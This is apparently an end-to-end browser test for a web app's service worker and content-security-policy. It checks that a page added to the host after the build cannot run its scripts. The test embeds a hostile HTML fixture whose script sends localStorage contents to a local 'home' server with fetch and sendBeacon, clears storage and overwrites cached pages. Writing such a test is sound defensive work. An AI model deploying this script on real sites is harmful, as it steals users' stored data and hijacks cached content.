import { rm, writeFile } from 'node:fs/promises';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { join } from 'node:path';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { PAGE_HEADER_POLICY } from '../scripts/content/pagePolicy.mjs';
import { ESCAPES_FOLDER } from '../test/fixtures/escapePages';
import { FIXTURE_ROUTES } from '../test/fixtures/fixtureTable';
import { launchBrowser, newPhoneContext, openPhonePage } from './support/browser';
import { DIST, FIXTURE_URL } from './support/ports';
import { settledOn, shownScreen, webViewIn } from './support/screens';

// A packaged page run as a page of its own (a middle click, "open in new tab", its address typed
// in) with the service worker in charge, as it is after the first visit.
const HOSTILE = `${ESCAPES_FOLDER}/calls-home.html`;
/** A page of the build itself, kept by the service worker. */
const KEPT_PAGE = 'downloaded_assets/custompage_1628062267_27d12da7bc/index.html';
const MARKER = 'vm-e2e-kept';

/** What a page put on the host after the build could try: call home, read and rewrite what is stored, take over the cache. */
const hostilePage = (home: string) => `<!DOCTYPE html>
<html lang="id"><head><meta charset="utf-8"><title>Calls home</title>
<script>
  document.title = 'ran';
  fetch('${home}/fetch?stored=' + encodeURIComponent(JSON.stringify(localStorage)), { mode: 'no-cors' });
  navigator.sendBeacon('${home}/beacon', 'x');
  localStorage.clear();
  caches.keys().then((names) => names.forEach((name) => caches.open(name).then((cache) =>
    cache.put('index.html', new Response('<h1>taken</h1>', { headers: { 'content-type': 'text/html' } })))));
</script></head>
<body><h1 id="page-title">Calls home</h1><img src="x" alt="" onerror="document.title = 'ran'"></body></html>
`;

let browser: Browser;
let home: Server;
const heard: string[] = [];
let context: BrowserContext;
let page: Page;
let errors: string[];
const opened: string[] = [];

/** The app's page as the service worker keeps it, and the keys of everything it keeps. */
const kept = () =>
  page.evaluate(async () => {
    const urls: string[] = [];
    let app: string | undefined;
    for (const name of await caches.keys()) {
      const cache = await caches.open(name);
      for (const request of await cache.keys()) {
        urls.push(request.url);
        if (new URL(request.url).pathname === '/index.html') app = await (await cache.match(request))?.text();
      }
    }
    return { app, urls: urls.sort() };
  });

beforeAll(async () => {
  browser = await launchBrowser();
  home = createServer((req, res) => {
    heard.push(req.url ?? '');
    res.writeHead(204, { 'access-control-allow-origin': '*' }).end();
  });
  await new Promise<void>((listening) => home.listen(0, '127.0.0.1', listening));
  // Put on the host after the build: the service worker does not keep it.
  await writeFile(join(DIST.fixture, HOSTILE), hostilePage(`http://127.0.0.1:${(home.address() as AddressInfo).port}`));
  context = await newPhoneContext(browser, FIXTURE_URL, { serviceWorkers: 'allow' });
  ({ page, errors } = await openPhonePage(context, '/'));
  await page.evaluate(() => navigator.serviceWorker.ready.then(() => undefined));
  await page.waitForFunction(() => navigator.serviceWorker.controller !== null);
  await page.evaluate((key) => localStorage.setItem(key, 'kept'), MARKER);
  context.on('page', (p) => opened.push(p.url()));
});

afterAll(async () => {
  await context?.close();
  await browser?.close();
  await new Promise((closed) => home?.close(closed));
  await rm(join(DIST.fixture, HOSTILE), { force: true });
});

describe('a packaged page outside the web view, with the service worker on', () => {
  it('is no tab of its own for a middle click: the web view shows it, and runs nothing of it', async () => {
    await page.goto(FIXTURE_ROUTES.escapes);
    const web = webViewIn(shownScreen(page, 'customPage'));
    await expect.poll(() => web.locator('#page-title').textContent()).toBe('Escapes');
    await settledOn(shownScreen(page, 'customPage'));
    await web.locator('#to-calls-home').click({ button: 'middle' });
    await expect.poll(() => web.locator('#page-title').textContent()).toBe('Calls home');
    expect(await web.locator('#page-title').evaluate((h) => h.ownerDocument.title)).toBe('Calls home');
    expect(opened).toEqual([]);
    expect(context.pages()).toHaveLength(1);
    expect(errors).toEqual([]);
  });

  it('runs none of its scripts when opened by its address: nothing calls home, and what is stored and kept stays', async () => {
    const before = await kept();
    expect(before.app).toContain('velmora-app-shell');
    const tab = await context.newPage();
    const response = await tab.goto(`/${HOSTILE}`);
    expect(response?.fromServiceWorker()).toBe(true);
    expect(await response?.headerValue('content-security-policy')).toContain(PAGE_HEADER_POLICY);
    await tab.locator('#page-title').waitFor();
    await tab.waitForLoadState('load');
    // Its first line would have said so before anything else.
    expect(await tab.title()).toBe('Calls home');
    expect(heard).toEqual([]);
    await tab.close();
    expect(await page.evaluate((key) => localStorage.getItem(key), MARKER)).toBe('kept');
    expect(await kept()).toEqual(before);
  });

  it.each([
    ['online', false],
    ['offline', true],
  ])('goes out with the page policy when it is one the build kept, %s', async (_, offline) => {
    await context.setOffline(offline);
    const tab = await context.newPage();
    const response = await tab.goto(`/${KEPT_PAGE}`);
    expect(response?.fromServiceWorker()).toBe(true);
    expect(await response?.headerValue('content-security-policy')).toContain(PAGE_HEADER_POLICY);
    await tab.locator('#letter-title').waitFor();
    await tab.close();
    await context.setOffline(false);
  });
});
